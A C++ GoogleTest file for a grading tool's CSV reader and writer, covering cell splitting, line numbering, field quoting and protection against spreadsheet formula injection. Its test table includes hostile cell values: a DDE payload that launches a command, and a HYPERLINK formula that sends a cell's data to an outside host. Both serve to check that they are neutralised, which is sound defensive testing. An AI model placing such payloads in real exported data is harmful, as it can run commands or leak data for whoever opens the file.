// SPDX-License-Identifier: GPL-3.0-or-later
#include "teacher/csv.h"

#include <gtest/gtest.h>

#include <ostream>
#include <string>
#include <string_view>
#include <utility>
#include <vector>

namespace veltara::teacher {

// Checks both directions of the CSV code: splitting a line into cells, cutting a text into
// numbered lines, and quoting a field so that it reads back the same. The splitting cases are a
// table run by one parameterized test. PrintTo stands outside the unnamed namespace because
// GoogleTest finds it through the namespace of CsvCell.
void PrintTo(const CsvCell& cell, std::ostream* os) { *os << (cell.quoted ? "quoted '" : "'") << cell.text << "'"; }

namespace {

using Cells = std::vector<CsvCell>;

struct SplitCase {
  const char* title;
  const char* line;
  char separator;
  Cells cells;          // empty when the line cannot be read
  const char* problem;  // "" when it can
};
void PrintTo(const SplitCase& c, std::ostream* os) { *os << c.title; }

class CsvSplit : public testing::TestWithParam<SplitCase> {};

TEST_P(CsvSplit, GivesCellsOrAProblem) {
  const SplitCase& c = GetParam();
  const CsvLine line = SplitCsvLine(c.line, c.separator);
  EXPECT_EQ(line.cells, c.cells);
  EXPECT_EQ(line.problem.english(), c.problem);
}

INSTANTIATE_TEST_SUITE_P(
    Cases, CsvSplit,
    testing::Values(
        SplitCase{"OneCell", "30861", ',', {{"30861"}}, ""},
        SplitCase{"EmptyCellsKept", "a,,b,", ',', {{"a"}, {""}, {"b"}, {""}}, ""},
        SplitCase{"UnquotedBlanksKept", " a , b", ',', {{" a "}, {" b"}}, ""},
        SplitCase{"QuotedHoldsTheSeparator", "30862, \"Petrov, Ivan\"  ", ',', {{"30862"}, {"Petrov, Ivan", true}}, ""},
        SplitCase{"DoubledQuote", "\"say \"\"hi\"\"\",x", ',', {{"say \"hi\"", true}, {"x"}}, ""},
        SplitCase{"EmptyQuoted", "\"\",x", ',', {{"", true}, {"x"}}, ""},
        SplitCase{"QuoteInsideUnquotedIsText", "Ivan \"Vanko\",x", ',', {{"Ivan \"Vanko\""}, {"x"}}, ""},
        SplitCase{"SemicolonKeepsDecimalCommas", "30861;13,5;\"a;b\"", ';', {{"30861"}, {"13,5"}, {"a;b", true}}, ""},
        SplitCase{"Tab", "30861\t13.5\t\t-3", '\t', {{"30861"}, {"13.5"}, {""}, {"-3"}}, ""},
        // A tab that separates is no blank beside a quoted cell.
        SplitCase{"TabBeforeAQuotedCell", "a\t\t\"b\tc\" \tx", '\t', {{"a"}, {""}, {"b\tc", true}, {"x"}}, ""},
        SplitCase{"UnclosedQuote", "30861,\"Ivan", ',', {}, "a quote is opened and not closed"},
        SplitCase{"TextAfterClosingQuote", "30861,\"Ivan\" Petrov", ',', {}, "text follows a closing quote"},
        SplitCase{"CommaAfterQuoteWhenSemicolonSeparates", "\"a\",b", ';', {}, "text follows a closing quote"}));

TEST(CsvLines, NumberedFromOneWithBlankLinesCountedAndSkipped) {
  const auto rows = [](std::string_view text) {
    std::vector<std::pair<int, std::string>> read;
    CsvReader reader(text);
    for (CsvRow row; reader.next(row, ',');) read.emplace_back(row.line, std::string(row.text));
    return read;
  };
  using Rows = std::vector<std::pair<int, std::string>>;
  EXPECT_EQ(rows("a\r\n\r\n \t\nb\nc"), (Rows{{1, "a"}, {4, "b"}, {5, "c"}}));
  EXPECT_TRUE(rows("").empty());
  EXPECT_TRUE(rows("\n\r\n").empty());
}

// A cell that a spreadsheet would run as a formula gets a leading "'"; a
// whole plain number (a grade, a negative value of the key) stays as it is.
struct SafeCase {
  const char* text;
  const char* written;  // CsvField's cell with ',' as the separator
};
void PrintTo(const SafeCase& c, std::ostream* os) { *os << '\'' << ShownInLine(c.text) << '\''; }

class SpreadsheetCell : public ::testing::TestWithParam<SafeCase> {};

TEST_P(SpreadsheetCell, RunsNoFormula) {
  const SafeCase& c = GetParam();
  EXPECT_EQ(CsvField(c.text), c.written);
  EXPECT_EQ(StartsAFormula(c.text), c.written[0] == '\'' || std::string_view(c.written).starts_with("\"'"));
  // Read back, the cell is the text with its "'" at most.
  const CsvLine line = SplitCsvLine(CsvField(c.text) + ",z");
  ASSERT_EQ(line.cells.size(), 2u);
  EXPECT_EQ(line.cells[0].text, SpreadsheetSafe(c.text));
}

INSTANTIATE_TEST_SUITE_P(
    Cells, SpreadsheetCell,
    ::testing::Values(SafeCase{"=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"}, SafeCase{"+SUM(1+1)", "'+SUM(1+1)"},
                      SafeCase{"@SUM(1)", "'@SUM(1)"}, SafeCase{"-2+3+cmd|x", "'-2+3+cmd|x"},
                      SafeCase{"\t=1+1", "'\t=1+1"}, SafeCase{"\r=1+1", "\"'\r=1+1\""},
                      SafeCase{"=HYPERLINK(\"http://x?x=\"&A1,\"y\")", "\"'=HYPERLINK(\"\"http://x?x=\"\"&A1,\"\"y\"\")\""},
                      SafeCase{"=1+2", "'=1+2"}, SafeCase{"-2+3", "'-2+3"}, SafeCase{"-", "'-"},
                      SafeCase{"-1.", "'-1."}, SafeCase{"-.5", "'-.5"}, SafeCase{"-1e5", "'-1e5"},
                      SafeCase{"-1E", "'-1E"}, SafeCase{"+1", "'+1"}, SafeCase{"-1,5", "\"-1,5\""},
                      // Plain numbers and text that starts otherwise stay as they are.
                      SafeCase{"-9.6", "-9.6"}, SafeCase{"-3.31345132392613", "-3.31345132392613"},
                      SafeCase{"-1.5E-20", "-1.5E-20"}, SafeCase{"-2E+3", "-2E+3"}, SafeCase{"-7", "-7"},
                      SafeCase{"30861", "30861"}, SafeCase{"ivan@uni.bg", "ivan@uni.bg"},
                      SafeCase{"00123", "00123"}, SafeCase{"Иван Петров", "Иван Петров"},
                      SafeCase{" =1+2", " =1+2"}, SafeCase{"a=1+2", "a=1+2"}, SafeCase{"", ""}));

TEST(CsvField, QuotedOnlyWhenItMustBe) {
  EXPECT_EQ(CsvField("plain"), "plain");
  EXPECT_EQ(CsvField("a,b"), "\"a,b\"");
  // A semicolon needs quotes only when it is the separator.
  EXPECT_EQ(CsvField("a;b"), "a;b");
  EXPECT_EQ(CsvField("a;b", ';'), "\"a;b\"");
  EXPECT_EQ(CsvField("say \"hi\""), "\"say \"\"hi\"\"\"");
  EXPECT_EQ(CsvField("two\nlines"), "\"two\nlines\"");
  // What is written reads back as the same text.
  for (const char* text : {"a,b", "say \"hi\"", "", " x "}) {
    // The extra cell z shows that the written field ends where it should, even when it is empty.
    const CsvLine line = SplitCsvLine(CsvField(text) + ",z");
    ASSERT_EQ(line.cells.size(), 2u) << text;
    EXPECT_EQ(line.cells[0].text, text);
  }
}

}  // namespace
}  // namespace veltara::teacher
